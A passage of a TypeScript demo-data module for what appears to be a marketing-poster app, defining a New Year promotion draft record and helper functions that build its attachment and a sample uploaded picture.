      id: EDIT_IDS.draft,
      owner: 1001,
      createby: '王经理',
      ftitle: DRAFT_TITLE,
      fnotes: '元旦三天到店即送靠垫',
      fcontent: '',
      fclass1: '节日促销',
      fclass2: '元旦',
      tag: ['海报'],
      fstatus: DRAFT,
      createdate: stamp(created),
      checkdate: '',
      fvisitors: 0,
      fshares: 0,
      fsharecustcount: 0,
      collectors: [],
    },
  ]
}

/** The draft's picture and the stored object behind it, numbered `id`. */
export function draftFiles(id: number, now: Date = new Date()): { docs: DemoDoc[]; objects: DemoObject[] } {
  const name = '到店礼.png'
  const key = `tarchives_ad/${EDIT_IDS.draft}/${id}/${name}`
  const url = objectAddress(key)
  const doc: DemoDoc = {
    tattachmentid: id,
    url,
    show_url: url,
    fobsurl_hls: '',
    postfix: 'png',
    fdocument: name,
    ftype: 'default',
    ownertable: 'tarchives_ad',
    ownerid: EDIT_IDS.draft,
    createby: '王经理',
    createdate: stamp(dayjs(now).startOf('day').subtract(1, 'day').add(10, 'hour').add(32, 'minute')),
    fdownloadcount: 0,
  }
  return { docs: [doc], objects: [{ key, type: 'image/png', bytes: bytesOf(POSTER_PNG) }] }
}

/** A drawing of our own for a picture a user picks on the phone, as the browser roads upload it. */
export function pickedPicture(): Uint8Array {
  return bytesOf(HOUSE_PNG)
}
